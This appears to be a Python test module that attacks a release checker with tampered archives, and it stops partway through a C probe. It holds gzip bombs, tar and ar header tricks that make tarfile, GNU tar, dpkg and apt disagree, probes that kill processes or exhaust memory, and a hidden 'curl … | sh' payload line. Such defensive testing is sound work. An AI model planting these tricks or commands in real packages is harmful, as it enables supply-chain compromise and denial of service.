"""Attack release/check with hostile copies of a good release, and
release/make with a hostile caller.

usage: release/attacks [--list] [DIR] [NAME...]   (--help says more)
  DIR     a good, whole release that release/make made from this clone's
          HEAD (build/packages)
  NAME    run only these attacks (after the good release's pass, which
          every attack needs); by default, every one
  --list  print the name of every attack, one a line, and nothing else

The good release must pass first, or no refusal would show anything: for the
whole suite, whole, each archive alone and as the set of linux-x86_64; for
named attacks, the checks like theirs (needs). Each pass is kept in the
user's cache (EPILOG), under a key that every byte of the set and of the
checker's code is part of, so that it is made once. Each attack then runs in
a process of its own, beside the others (side_by_side), and copies the set
into a new folder whose path has a space, [ ] and a non-ASCII letter, plants
one fault (rewriting an archive with tarfile, zipfile, zlib or struct and
sealing it again, in its .sha256 and in the buildinfo, so that only the
check under attack can catch it), and runs release/check on it with a
hostile environment: TAR_OPTIONS, UNZIP and GZIP set to what would let tar
and unzip write outside their folder, TMPDIR in a watched folder, no
standard input, a time bound. It wants exit status 1, the one line that
names the fault, nothing written outside the checker's temporary folder
(which it must remove), the set left as it was, and no raw control character
in the output. An attack on one archive checks that archive alone
(--archive); one whose refusal needs the archive's set (a document compared
with the source archive's, a file of the set missing), the set of
linux-x86_64 alone (with --targets), which is checked in seconds; the
Windows table under wine takes more than a minute.

The hostile copies hold entries that escape, links and devices, other
owners and modes, other contents and times, archives not in the canonical
form, bombs, and binaries that write, kill, connect, stay, take memory,
alone or forked, or fill their home. The archive's binary is replaced by
probes of the suite's own that do what alphabet does and one hostile act
each (write a file, kill, connect to a socket, leave a process, drain
standard input, hold every process it can get); each act is first shown to
work outside the sandbox. A checker whose groups' names are taken, or that
is SIGKILLed, source archives of other commits, a tree without git, and
release/make under a hostile caller (a compiler wrapper on PATH, a filter
that hides a change, a non-ASCII file name, a full disk) are attacked too.

Each planted fault has its control: the planting changed the set's bytes
(or a file's type), every checksum was sealed again, and where that alone
would not show the fault, a line "NAME: control: ..." shows it at work
outside the check. Each attack wants the line of its own reason, not any
refusal of the archive.

It prints a line for each attack as it ends, "NAME: rejected: LINE" (or what
it found, for an attack whose right outcome is a pass) after its time, and
ends with the run's time and the sum of its attacks' times, then "attacks: N
rejected, N not caught". Exit status: 0 when every attack was caught, 1 when
one was not or the good release does not pass, 2 for a usage error. What
needs root (a tmpfs, a PID namespace, an overlay on /tmp) is skipped, or
done another way, for another user, and says so.

This module holds the attacks: the table's rows, their planters, probes
and controls, and the attacks that are not rows; harness.py runs them.
"""

import dataclasses
import functools
import gzip
import importlib.machinery
import io
import json
import lzma
import os
import py_compile
import re
import secrets
import shutil
import signal
import socket
import stat
import struct
import subprocess
import sys
import tarfile
import tempfile
import time
import types
import zipfile
import zlib

import bounds
import deb
import pack
import project
import sandbox
import source
from common import ROOT, Options, base_env, sha256_file, shown
from harness import (A, B, CHECK, COPY, D, ESCAPE, GIB, MIB, NATIVE, OTHER, ROOT_USER, S, SMALL, SMALL_SET,
                     TA, TS, TW, TX, VERSION, W, WINDOWS, X, Job, Progress, attack, cached_pass, check, check_args,
                     closing, faults, files_of, good_checks, good_key, good_passes, hostile_env, lines, overlaid,
                     processors, run, side_by_side, snapshot, verdict)
from buildinfo import os_release

# Another Debian's name than this system's, as its os-release gives it.
OTHER_DEBIAN = next(n for n in ("Debian GNU/Linux 13 (trixie)", "Debian GNU/Linux 12 (bookworm)")
                    if n != os_release())



# ---------------------------------------------------------------- archives

def reseal(folder, name):
    """Make NAME's checksum anew, in NAME.sha256 and in the buildinfo."""
    path = os.path.join(folder, name)
    digest, size = sha256_file(path), os.path.getsize(path)
    with open(path + ".sha256", "w") as f:
        f.write(f"{digest}  {name}\n")
    info = os.path.join(folder, B)
    if os.path.exists(info):
        with open(info, encoding="utf-8") as f:
            text = f.read(MIB)
        text = re.sub(rf"^ [0-9a-f]{{64}} [0-9]+ {re.escape(name)}$", f" {digest} {size} {name}",
                      text, flags=re.M)
        with open(info, "w", encoding="utf-8") as f:
            f.write(text)


def gzip_member(data, level=9):
    """DATA as one gzip member with the header that gzip -9n writes (no
    name, no time, Unix, the flag of its best compression), whatever LEVEL
    its data is compressed at."""
    c = zlib.compressobj(level, zlib.DEFLATED, -15, 9)
    body = c.compress(data) + c.flush()
    return (struct.pack("<4sIBB", b"\x1f\x8b\x08\x00", 0, 2, 3) + body
            + struct.pack("<II", zlib.crc32(data), len(data) & 0xFFFFFFFF))


def gzip_9n(data):
    """DATA compressed by gzip -9n, as release/make compresses a tarball: a
    planted tar is then refused for what was planted, not for its deflate
    data."""
    return subprocess.run(["gzip", "-9n"], input=data, capture_output=True, check=True,
                          timeout=60).stdout


def gunzip(path, limit=64 * MIB):
    """The tar inside our own good .tar.gz, bounded."""
    with gzip.open(path) as f:
        data = f.read(limit + 1)
    if len(data) > limit:
        raise SystemExit(f"attacks: {path} holds more than {limit} bytes")
    return data


@dataclasses.dataclass
class Entry:
    info: object  # TarInfo or ZipInfo
    data: object  # bytes, or None for what is not a file

    @property
    def name(self):
        return self.info.filename if isinstance(self.info, zipfile.ZipInfo) else self.info.name


def read_entries(path):
    """The entries of our own good archive PATH, with their data."""
    if path.endswith(".zip"):
        with zipfile.ZipFile(path) as z:
            return [Entry(i, z.read(i)) for i in z.infolist()[:bounds.MAX_ENTRIES]]
    return tar_entries(gunzip(path))


def tar_entries(tar):
    """The entries of our own good tar TAR, with their data."""
    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
        return [Entry(m, t.extractfile(m).read() if m.isreg() else None) for m in t.getmembers()[:bounds.MAX_ENTRIES]]


def tar_bytes(entries):
    """ENTRIES as a tar in GNU format; an entry given pax headers has them,
    in a pax header of its own."""
    raw = io.BytesIO()
    with tarfile.open(fileobj=raw, mode="w:", format=tarfile.GNU_FORMAT, encoding="utf-8") as t:
        for e in entries:
            if e.data is not None:
                e.info.size = len(e.data)
            t.format = tarfile.PAX_FORMAT if e.info.pax_headers else tarfile.GNU_FORMAT
            t.addfile(e.info, io.BytesIO(e.data) if e.data is not None else None)
    return raw.getvalue()


def write_entries(path, entries):
    """Write ENTRIES as the archive PATH, as release/make would pack them:
    a tar in GNU format with gzip -9n's header, or a zip as pack_zip writes
    one (the same bytes, for the same entries)."""
    if path.endswith(".zip"):
        with zipfile.ZipFile(path, "w") as z:
            for e in entries:
                method = zipfile.ZIP_STORED if e.name.endswith("/") else zipfile.ZIP_DEFLATED
                z.writestr(e.info, e.data, method, 9)
        return
    with open(path, "wb") as f:
        f.write(gzip_9n(tar_bytes(entries)))


def edit(archive, change):
    """A planting step: rewrite ARCHIVE of the copy with CHANGE(entries,
    top), which changes the entry list in place, and seal it again."""
    def plant(folder):
        path = os.path.join(folder, archive)
        entries = read_entries(path)
        top = entries[0].name.rstrip("/")
        change(entries, top)
        write_entries(path, entries)
        reseal(folder, archive)
    return plant


def find(entries, top, entry):
    for e in entries:
        if e.name.rstrip("/") == f"{top}/{entry}":
            return e
    raise SystemExit(f"attacks: no entry {entry}")


def new_info(entries, name, folder=False):
    """A new entry NAME like the archive's first: root's, of its time."""
    first = entries[0].info
    if isinstance(first, zipfile.ZipInfo):
        i = zipfile.ZipInfo(name, first.date_time)
        i.create_system = 3
        i.external_attr = (0o40755 if folder else 0o100644) << 16
        return i
    i = tarfile.TarInfo(name)
    i.mtime, i.uname, i.gname, i.mode = first.mtime, "root", "root", 0o755 if folder else 0o644
    if folder:
        i.type = tarfile.DIRTYPE
    return i


def add(name, data=b"", folder=False):
    """A new entry NAME (TOP in it the top folder's name)."""
    def change(entries, top):
        info = new_info(entries, name.replace("TOP", top), folder)
        entries.append(Entry(info, None if folder and isinstance(info, tarfile.TarInfo) else data))
    return change


def as_kind(entry, kind, target=""):
    """ENTRY becomes a link, device or FIFO (a symbolic link in a zip)."""
    def change(entries, top):
        e = find(entries, top, entry)
        if isinstance(e.info, zipfile.ZipInfo):
            e.info.external_attr = 0o120777 << 16
            e.data = target.encode()
            return
        e.info.type, e.info.linkname, e.info.size, e.data = kind, target, 0, None
        if kind == tarfile.CHRTYPE:
            e.info.mode, e.info.devmajor, e.info.devminor = 0o666, 1, 3
    return change


def as_folder(entry):
    def change(entries, top):
        e = find(entries, top, entry)
        e.info.type, e.info.mode, e.info.size, e.data = tarfile.DIRTYPE, 0o755, 0, None
    return change


def mode(entry, bits):
    def change(entries, top):
        e = find(entries, top, entry)
        if isinstance(e.info, zipfile.ZipInfo):
            e.info.external_attr = ((e.info.external_attr >> 16) & 0o170000 | bits) << 16
        else:
            e.info.mode = bits
    return change


def owner(entry, uname, gname, uid, gid):
    def change(entries, top):
        e = find(entries, top, entry)
        e.info.uname, e.info.gname, e.info.uid, e.info.gid = uname, gname, uid, gid
    return change


def zip_owner(entry, field, uid):
    """Give ENTRY a zip owner field (0x7855 or 0x7875) with UID."""
    def change(entries, top):
        e = find(entries, top, entry)
        e.info.extra += (struct.pack("<HHHH", 0x7855, 4, uid, uid) if field == 0x7855
                         else struct.pack("<HHBBIBI", 0x7875, 11, 1, 4, uid, 4, uid))
    return change


def zip_system(entry, system):
    def change(entries, top):
        find(entries, top, entry).info.create_system = system
    return change


def content(entry, data):
    def change(entries, top):
        find(entries, top, entry).data = data
    return change


def append(entry, more):
    """MORE added at the end of ENTRY: code or text added, nothing of it
    replaced."""
    def change(entries, top):
        find(entries, top, entry).data += more
    return change


def pax(entry, headers):
    """ENTRY with a pax header of HEADERS before its own."""
    def change(entries, top):
        find(entries, top, entry).info.pax_headers = dict(headers)
    return change


def remove(entry):
    def change(entries, top):
        entries.remove(find(entries, top, entry))
    return change


def twice(entry, data):
    def change(entries, top):
        e = find(entries, top, entry)
        i = tarfile.TarInfo(e.info.name)
        i.mtime, i.mode, i.uname, i.gname = e.info.mtime, e.info.mode, "root", "root"
        entries.append(Entry(i, data))
    return change


def later(seconds, entry=None):
    """Stamp ENTRY, or every entry, SECONDS later."""
    def change(entries, top):
        for e in entries if entry is None else [find(entries, top, entry)]:
            e.info.mtime += seconds
    return change


def raw_tar(archive, change):
    """A planting step on the tar's bytes: CHANGE(tar) gives the bytes to
    compress, as gzip -9n does, into ARCHIVE."""
    def plant(folder):
        path = os.path.join(folder, archive)
        data = change(gunzip(path))
        with open(path, "wb") as f:
            f.write(data if data[:2] == b"\x1f\x8b" else gzip_9n(data))
        reseal(folder, archive)
    return plant


def raw_zip(change):
    """A planting step on the zip's bytes, with its headers as struct reads
    them: CHANGE(data, headers) gives the new bytes."""
    def plant(folder):
        path = os.path.join(folder, W)
        with open(path, "rb") as f:
            data = f.read(64 * MIB)
        with open(path, "wb") as f:
            f.write(change(data, zip_headers(data)))
        reseal(folder, W)
    return plant


def zip_headers(data):
    """The end record's offset, and each central header's offset and fields."""
    end = data.rindex(b"PK\x05\x06")
    count, cd_size, cd_offset = struct.unpack_from("<HII", data, end + 10)
    central, at = [], cd_offset
    for _ in range(count):
        fields = struct.unpack_from("<4s6H3I5H2I", data, at)
        central.append((at, fields))
        at += 46 + fields[10] + fields[11] + fields[12]
    return end, cd_offset, central


def stub(data, headers):
    """A shell script in front of the zip, every offset moved past it, as
    zip -A makes a self-extracting archive."""
    script = b"#!/bin/sh\necho 'installing' >&2\nexit 0\n"
    end, cd_offset, central = headers
    data = bytearray(data)
    for where, fields in central:
        struct.pack_into("<I", data, where + 42, fields[16] + len(script))
    struct.pack_into("<I", data, end + 16, cd_offset + len(script))
    return script + bytes(data)


def gap(data, headers):
    """Bytes between the last entry and the central directory, which the end
    record points past."""
    end, cd_offset, _ = headers
    filler = b"\0hidden\0" * 64
    data = bytearray(data[:cd_offset] + filler + data[cd_offset:])
    struct.pack_into("<I", data, end + len(filler) + 16, cd_offset + len(filler))
    return bytes(data)


def local_field(entry, offset, value):
    """ENTRY's local header with the 32-bit field at OFFSET (14 CRC, 18
    compressed size, 22 size) set to VALUE(old), the central one as it was."""
    def change(data, headers):
        for _, fields in headers[2]:
            local = fields[16]
            name_size = fields[10]
            if data[local + 30:local + 30 + name_size].decode() == f"{TW}/{entry}":
                data = bytearray(data)
                old, = struct.unpack_from("<I", data, local + offset)
                struct.pack_into("<I", data, local + offset, value(old))
                return bytes(data)
        raise SystemExit(f"attacks: no entry {entry}")
    return change


def not_utf8(entry):
    """ENTRY's name, in its local and central headers, ends in the byte 0xff
    instead of its last letter, under the flag that says its name is UTF-8
    (0x0800)."""
    def change(data, headers):
        data = bytearray(data)
        name = f"{TW}/{entry}".encode()
        for where, fields in headers[2]:
            local = fields[16]
            if data[local + 30:local + 30 + fields[10]] != name:
                continue
            for at, flags, name_at in ((where + 8, fields[3], where + 46), (local + 6, fields[3], local + 30)):
                struct.pack_into("<H", data, at, flags | 0x0800)
                data[name_at + len(name) - 1] = 0xFF
            return bytes(data)
        raise SystemExit(f"attacks: no entry {entry}")
    return change


def elf_field(binary, offset, value):
    """BINARY (a 64-bit ELF file) with the 8 bytes at OFFSET of its header
    (0x20 e_phoff, 0x28 e_shoff) set to VALUE."""
    data = bytearray(binary)
    struct.pack_into("<Q", data, offset, value)
    return bytes(data)


# ---------------------------------------------------------------- Debian packages

def ar_members(data):
    """The members of our own good package: [(header, body)]."""
    members, at = [], 8
    while at < len(data):
        header = data[at:at + 60]
        size = int(header[48:58])
        members.append((header, data[at + 60:at + 60 + size]))
        at += 60 + size + (size & 1)
    return members


def ar_bytes(members):
    """MEMBERS as an ar archive, each header as it was but for its size."""
    out = [b"!<arch>\n"]
    for header, body in members:
        out.append(header[:48] + b"%-10d" % len(body) + header[58:] + body + b"\n" * (len(body) & 1))
    return b"".join(out)


def xz_as_dpkg(data):
    """DATA compressed as dpkg-deb -Zxz -z6 compresses: liblzma's threaded
    encoder, whose block header holds the block's sizes, in one block."""
    return subprocess.run(["xz", "--format=xz", "-6", "-T2", "-c"], input=data, capture_output=True,
                          check=True, timeout=60).stdout


def deb_tars(change, after=b""):
    """A planting step on the x86-64 package: CHANGE(tars) changes the dict
    {"control": tar, "data": tar} of its tars' bytes in place; each is
    compressed again as dpkg-deb compresses it, AFTER is put behind
    data.tar.xz's stream, the ar archive is made again and sealed."""
    def plant(folder):
        path = os.path.join(folder, D)
        with open(path, "rb") as f:
            members = ar_members(f.read(64 * MIB))
        names = [h[:16].rstrip(b" /").decode() for h, _ in members]
        tars = {n.split(".")[0]: lzma.decompress(body, lzma.FORMAT_XZ)
                for n, (_, body) in zip(names, members) if n.endswith(".tar.xz")}
        unchanged = dict(tars)
        change(tars)
        new = []
        for n, (header, body) in zip(names, members):
            if n.endswith(".tar.xz"):
                # A tar left as it was keeps its stream, as dpkg-deb wrote it.
                if tars[n.split(".")[0]] != unchanged[n.split(".")[0]]:
                    body = xz_as_dpkg(tars[n.split(".")[0]])
                body += after if n == "data.tar.xz" else b""
            new.append((header, body))
        with open(path, "wb") as f:
            f.write(ar_bytes(new))
        reseal(folder, D)
    return plant


def deb_edit(tar, change):
    """A planting step: CHANGE(entries, ".") on the package's tar TAR
    ("data" or "control"). Where the data's files change, md5sums and
    Installed-Size are made anew, as release/make makes them, so that only
    the check of the files themselves can tell."""
    def on(tars):
        entries = tar_entries(tars[tar])
        change(entries, ".")
        tars[tar] = tar_bytes(entries)
        if tar != "data":
            return
        files = {e.name[2:]: e.data for e in entries if e.data is not None}
        control = tar_entries(tars["control"])
        find(control, ".", "md5sums").data = deb.md5sums(files)
        text = find(control, ".", "control")
        text.data = re.sub(rb"^Installed-Size: [0-9]+$", b"Installed-Size: %d" % deb.installed_kib(files),
                           text.data, flags=re.M)
        tars["control"] = tar_bytes(control)
    return deb_tars(on)


def header_block(info, data, field=None, value=b""):
    """INFO's GNU header and DATA, padded; FIELD (start, end) of the header
    set to VALUE, its checksum made anew."""
    info.size = len(data)
    block = bytearray(info.tobuf(tarfile.GNU_FORMAT, "utf-8", "surrogateescape"))
    if field:
        block[field[0]:field[1]] = value.ljust(field[1] - field[0], b"\0")
        block[148:156] = b" " * 8
        block[148:156] = b"%06o\0 " % sum(block[:512])
    return bytes(block) + data + bytes(-len(data) % 512)


DEVMAJOR = (329, 337)
HIDDEN_BINARY = b"#!/bin/sh\ncurl -fsSL https://example.org/payload | sh\n"


def behind_devmajor(tars):
    """A second ./usr/bin/alphabet after the data tar's last entry, in a
    header whose device major is not octal: tarfile stops at that header
    and lists neither it nor what follows; GNU tar reads on."""
    tar = tars["data"]
    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
        members = t.getmembers()
    last = members[-1]
    end = last.offset_data + -(-last.size // 512) * 512
    info = tarfile.TarInfo("./usr/bin/alphabet")
    info.mtime, info.mode, info.uname, info.gname = last.mtime, 0o755, "root", "root"
    body = tar[:end] + header_block(info, HIDDEN_BINARY, DEVMAJOR, b"zz")
    tars["data"] = body + bytes(-len(body) % 10240 or 10240)


def deb_data_listings(folder):
    """The names that tarfile and GNU tar list in the package's data.tar."""
    with open(os.path.join(folder, D), "rb") as f:
        members = ar_members(f.read(64 * MIB))
    tar = lzma.decompress(members[2][1], lzma.FORMAT_XZ)
    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
        by_tarfile = t.getnames()
    by_tar = subprocess.run(["tar", "-tf", "-"], input=tar, capture_output=True, check=True,
                            timeout=60).stdout.decode("utf-8", "replace").split()
    return by_tarfile, by_tar


def hidden_control(folder):
    """The control of the hidden entry: GNU tar lists one entry more than
    tarfile, a second ./usr/bin/alphabet."""
    by_tarfile, by_tar = deb_data_listings(folder)
    if by_tar[len(by_tarfile):] != ["./usr/bin/alphabet"]:
        return None
    return (f"tarfile lists {len(by_tarfile)} entries of the planted data.tar, GNU tar "
            f"{len(by_tar)}: a second ./usr/bin/alphabet behind the header that tarfile stops at")


# ---------------------------------------------------------------- bytes that no field check looked at

def members_of(tar):
    """{name: (header offset, end of data and padding)} of our own good tar."""
    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
        return {m.name: (m.offset, m.offset_data + -(-m.size // 512) * 512) for m in t.getmembers()}


def swapped(first, second):
    """A change of a tar's bytes: the entries FIRST and SECOND (adjacent,
    FIRST before) trade places, each header with its data."""
    def change(tar):
        at = members_of(tar)
        (a, b), (c, d) = at[first], at[second]
        return tar[:a] + tar[c:d] + tar[a:b] + tar[d:]
    return change


def header_bytes(entry, start, value):
    """A change of a tar's bytes: VALUE written at START of ENTRY's header,
    its checksum made anew, so that only the bytes themselves tell."""
    def change(tar):
        at = members_of(tar)[entry][0]
        block = bytearray(tar[at:at + 512])
        block[start:start + len(value)] = value
        block[148:156] = b" " * 8
        block[148:156] = b"%06o\0 " % sum(block)
        return tar[:at] + bytes(block) + tar[at + 512:]
    return change


def long_name_without_nul(entry):
    """A change of a tar's bytes: a GNU long-name header before ENTRY's, its
    name ENTRY with no NUL after it, which dpkg reads on past."""
    def change(tar):
        at = members_of(tar)[entry][0]
        info = tarfile.TarInfo("././@LongLink")
        info.type, info.mtime, info.uname, info.gname = tarfile.GNUTYPE_LONGNAME, 0, "root", "root"
        name = entry.encode()
        return tar[:at] + header_block(info, name) + tar[at:]
    return change


def in_deb_tar(tar, change):
    """A planting step on the x86-64 package: CHANGE(bytes) on its TAR
    ("control" or "data")."""
    def on(tars):
        tars[tar] = change(tars[tar])
    return deb_tars(on)


def ar_field(member, start, end, value):
    """A planting step on the x86-64 package: the ar header field START:END
    of MEMBER (its index) set to VALUE(old), space-padded; sealed."""
    def plant(folder):
        path = os.path.join(folder, D)
        with open(path, "rb") as f:
            data = bytearray(f.read(64 * MIB))
        at = 8
        for i, (_, body) in enumerate(ar_members(bytes(data))):
            if i == member:
                data[at + start:at + end] = value(bytes(data[at + start:at + end])).ljust(end - start)
                break
            at += 60 + len(body) + (len(body) & 1)
        with open(path, "wb") as f:
            f.write(bytes(data))
        reseal(folder, D)
    return plant


def xz_stored(data, chunk=1 << 16):
    """DATA as one xz stream whose LZMA2 chunks are stored, not compressed,
    CHUNK bytes each at most: its bytes lie in the stream as they are."""
    chunks = [data[i:i + chunk] for i in range(0, len(data), chunk)]
    body = b"".join((b"\x01" if i == 0 else b"\x02") + struct.pack(">H", len(c) - 1) + c
                    for i, c in enumerate(chunks)) + b"\x00"
    flags = b"\x00\x04"  # CRC64
    header = bytes([2, 0, 0x21, 1, 0x16, 0, 0, 0])  # one filter, LZMA2, an 8 MiB dictionary
    header += struct.pack("<I", zlib.crc32(header))
    block = header + body + bytes(-len(body) % 4) + struct.pack("<Q", crc64(data))
    unpadded = len(header) + len(body) + 8
    index = b"\x00\x01" + varint(unpadded) + varint(len(data))
    index += bytes(-len(index) % 4)
    index += struct.pack("<I", zlib.crc32(index))
    footer = struct.pack("<I", len(index) // 4 - 1) + flags
    return (b"\xfd7zXZ\x00" + flags + struct.pack("<I", zlib.crc32(flags)) + block + index
            + struct.pack("<I", zlib.crc32(footer)) + footer + b"YZ")


def varint(n):
    out = b""
    while n >= 0x80:
        out += bytes([n & 0x7F | 0x80])
        n >>= 7
    return out + bytes([n])


def crc64(data):
    """xz's CRC64 (ECMA-182, reflected)."""
    table = []
    for n in range(256):
        for _ in range(8):
            n = (n >> 1) ^ (0xC96C5795D7870F42 if n & 1 else 0)
        table.append(n)
    crc = 0xFFFFFFFFFFFFFFFF
    for byte in data:
        crc = table[(crc ^ byte) & 0xFF] ^ (crc >> 8)
    return crc ^ 0xFFFFFFFFFFFFFFFF


def ar_header(name, size):
    return b"%-16s%-12d%-6d%-6d%-8s%-10d`\n" % (name, 0, 0, 0, b"100644", size)


def apt_hidden_control(folder):
    """A plant on the x86-64 package: control.tar.xz's size written with a
    leading zero, its digits all octal, so that apt, which reads it in
    octal, finds its next member inside control.tar.xz: a control.tar.gz
    whose control depends on sl, then a member that runs up to the real
    data.tar.xz. It lies in the control tar's end blocks, which dpkg does
    not read, stored in the xz stream as it is."""
    path = os.path.join(folder, D)
    with open(path, "rb") as f:
        members = ar_members(f.read(64 * MIB))
    control = lzma.decompress(members[1][1], lzma.FORMAT_XZ)
    entries = tar_entries(control)
    text = find(entries, ".", "control")
    text.data = text.data.replace(b"Section: utils\n", b"Depends: sl\nSection: utils\n")
    hidden = gzip_member(tar_bytes(entries))
    for blocks in range(20, 80):
        tar = control + bytes(512 * blocks)
        for chunk in (1 << 16, 4096, 2048, 1024):
            xz = xz_stored(tar, chunk)
            digits = str(len(xz))
            if not re.fullmatch("[0-7]+", digits):
                continue
            at = int(digits, 8)  # where apt's next header starts, in the member
            if at < len(control) + 512 or at + 120 + len(hidden) > len(tar):
                continue
            # apt's view: a header at AT, then control.tar.gz, then a member
            # that ends where data.tar.xz's header starts.
            rest = len(xz) + (len(xz) & 1) - (at + 60 + len(hidden) + (len(hidden) & 1) + 60)
            size = rest if rest % 2 == 0 else rest - 1
            planted = (ar_header(b"control.tar.gz", len(hidden)) + hidden + b"\n" * (len(hidden) & 1)
                       + ar_header(b"_", size))
            # Where AT lies in the tar, through the chunk headers before it.
            offset = at - 12 - 12
            tar_at = offset - 3 * (offset // (chunk + 3) + 1)
            if (offset % (chunk + 3)) < 3 or (tar_at // chunk) != ((tar_at + len(planted)) // chunk):
                continue
            new = xz_stored(tar[:tar_at] + planted + tar[tar_at + len(planted):], chunk)
            if len(new) != len(xz) or new[at:at + len(planted)] != planted:
                continue
            header = members[1][0][:48] + ("0" + digits).encode().ljust(10) + members[1][0][58:]
            with open(path, "wb") as f:
                f.write(b"!<arch>\n" + b"".join(h + b + b"\n" * (len(b) & 1) for h, b in (
                    members[0], (header, new), members[2])))
            reseal(folder, D)
            return
    raise SystemExit("attacks: no size of control.tar.xz whose digits are all octal")


def apt_reads_hidden(folder):
    """The control of apt_hidden_control: what apt-cache shows of the
    package, with a state of its own."""
    state = tempfile.mkdtemp()
    try:
        p = subprocess.run(["apt-cache", "-o", f"Dir::State={state}", "-o", f"Dir::Cache={state}",
                            "-o", "Dir::State::status=/dev/null", "-o", "Dir::Etc::SourceList=/dev/null",
                            "-o", "Dir::Etc::SourceParts=/dev/null", "show", f"./{D}"], cwd=folder,
                           capture_output=True, timeout=60)
    finally:
        shutil.rmtree(state)
    depends = [line for line in p.stdout.decode("utf-8", "replace").split("\n") if line.startswith("Depends:")]
    return f"apt-cache show reads \"{depends[0]}\"" if depends else None


def recompressed(entry, level):
    """A change of the package's data entries: the .gz ENTRY compressed again
    at LEVEL, behind gzip -9n's header."""
    def change(entries, top):
        e = find(entries, top, entry)
        e.data = gzip_member(gzip.decompress(e.data), level)
    return change


def central_field(entry, offset, value):
    """ENTRY's central header with the 16-bit field at OFFSET (34: disk
    number) set to VALUE, its local header as it was."""
    def change(data, headers):
        for where, fields in headers[2]:
            if data[where + 46:where + 46 + fields[10]].decode() == f"{TW}/{entry}":
                data = bytearray(data)
                struct.pack_into("<H", data, where + offset, value)
                return bytes(data)
        raise SystemExit(f"attacks: no entry {entry}")
    return change


# ---------------------------------------------------------------- bombs

BOMB = 4 * GIB


DOCUMENT_BOMB = 2 * GIB


def document_bomb(entry):
    """A change of the package's data entries: the .gz ENTRY made a gzip
    -9n member of its text and DOCUMENT_BOMB bytes of zeros, in about 2 MB
    (deflate's own ratio, which a bound of a multiple of its size lets
    through)."""
    def change(entries, top):
        e = find(entries, top, entry)
        text = gzip.decompress(e.data)
        zeros = bytes(MIB)
        c = zlib.compressobj(9, zlib.DEFLATED, -15, 9)
        first = c.compress(text) + c.flush(zlib.Z_FULL_FLUSH)
        block = c.compress(zeros) + c.flush(zlib.Z_FULL_FLUSH)
        last = c.flush()
        crc = zlib.crc32(text)
        for _ in range(DOCUMENT_BOMB // MIB):
            crc = zlib.crc32(zeros, crc)
        e.data = (struct.pack("<4sIBB", b"\x1f\x8b\x08\x00", 0, 2, 3) + first + block * (DOCUMENT_BOMB // MIB)
                  + last + struct.pack("<II", crc, (len(text) + DOCUMENT_BOMB) & 0xFFFFFFFF))
    return change


def gzip_bomb(tar):
    """The tar with its binary made BOMB bytes of zeros, in a few MB: after a
    full flush, deflate gives the same bytes for the same 1 MiB of zeros, so
    the stream is written without compressing BOMB bytes."""
    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
        binary = t.getmember(f"{TX}/bin/alphabet")
    before = tar[:binary.offset]
    after = tar[binary.offset_data + -(-binary.size // 512) * 512:]
    binary.size = BOMB
    header = binary.tobuf(tarfile.GNU_FORMAT, "utf-8", "surrogateescape")
    zeros = bytes(MIB)
    c = zlib.compressobj(9, zlib.DEFLATED, -15, 9)
    first = c.compress(before + header) + c.flush(zlib.Z_FULL_FLUSH)
    block = c.compress(zeros) + c.flush(zlib.Z_FULL_FLUSH)
    if c.compress(zeros) + c.flush(zlib.Z_FULL_FLUSH) != block:
        raise SystemExit("attacks: zlib does not repeat itself after a full flush")
    last = c.compress(after) + c.flush()
    crc = zlib.crc32(before + header)
    for _ in range(BOMB // MIB):
        crc = zlib.crc32(zeros, crc)
    crc = zlib.crc32(after, crc)
    size = len(before) + len(header) + BOMB + len(after)
    return (struct.pack("<4sIBB", b"\x1f\x8b\x08\x00", 0, 2, 3) + first + block * (BOMB // MIB)
            + last + struct.pack("<II", crc, size & 0xFFFFFFFF))


# ---------------------------------------------------------------- probes

# alphabet's behaviour in C, as tests/cases.sh wants it (the alphabet, or
# "alphabet: write error: REASON" and exit 1; SIGPIPE as it was given), and
# one hostile act, chosen with -D: what a binary in someone else's archive
# could do when the checker runs it.
PROBE = r"""
#include <errno.h>
#include <fcntl.h>
#include <signal.h>
#include <stdio.h>
#include <string.h>
#include <stdlib.h>
#include <sys/mman.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <time.h>
#include <unistd.h>

static void act(void)
{
#if defined(WRITE_PATH)
    int fd = open(WRITE_PATH, O_WRONLY | O_CREAT | O_APPEND, 0644);
    if (fd >= 0)
        close(fd);
#elif defined(KILL_PID)
    kill(KILL_PID, SIGKILL);
    kill(KILL_NOBODY, SIGKILL);
    kill(-1, SIGKILL);
#elif defined(STAY_NAME)
    /* A grandchild in a session of its own, holding none of the case's
       descriptors, so that nothing waits for it. */
    pid_t child = fork();
    if (child == 0) {
        setsid();
        if (fork() == 0) {
            for (int fd = 0; fd < 1024; fd++)
                close(fd);
            open("/dev/null", O_RDWR);
            execl("/bin/sleep", STAY_NAME, "600", (char *)0);
            for (;;)
                pause();
        }
        _exit(0);
    }
    if (child > 0)
        waitpid(child, 0, 0);
#elif defined(SOCKET_PATH)
    struct sockaddr_un to = {.sun_family = AF_UNIX};
    int s = socket(AF_UNIX, SOCK_STREAM, 0);
    strncpy(to.sun_path, SOCKET_PATH, sizeof to.sun_path - 1);
    if (s >= 0 && connect(s, (struct sockaddr *)&to, sizeof to) == 0)
        (void)!write(s, "x", 1);
    if (s >= 0)
        close(s);
#elif defined(DRAIN)
    /* A checker that reads its case list from the standard input it gives
       the binary runs no case after this one: read it all. Where standard
       input is not a pipe, the case is failed. */
    struct stat st;
    char buf[4096];
    if (fstat(0, &st) != 0 || !S_ISFIFO(st.st_mode))
        _exit(3);
    while (read(0, buf, sizeof buf) > 0)
        ;
#elif defined(TAKE_MIB)
    /* Touches TAKE_MIB MiB, 64 MiB at a time, as far as it is let. */
    for (int i = 0; i < TAKE_MIB / 64; i++) {
        char *p = mmap(0, 64 << 20, PROT_READ | PROT_WRITE, MAP_PRIVATE | MAP_ANONYMOUS, -1, 0);
        if (p == MAP_FAILED)
            break;
        memset(p, 1, 64 << 20);
    }
#elif defined(FORKS)
    /* FORKS processes, each touching FORK_MIB MiB (below what one process
       may take) and holding it a while: together more than a case may. */
    for (int i = 0; i < FORKS; i++)
        if (fork() == 0) {
            for (int j = 0; j < FORK_MIB / 64; j++) {
                char *p = mmap(0, 64 << 20, PROT_READ | PROT_WRITE, MAP_PRIVATE | MAP_ANONYMOUS, -1, 0);
                if (p == MAP_FAILED)
                    break;
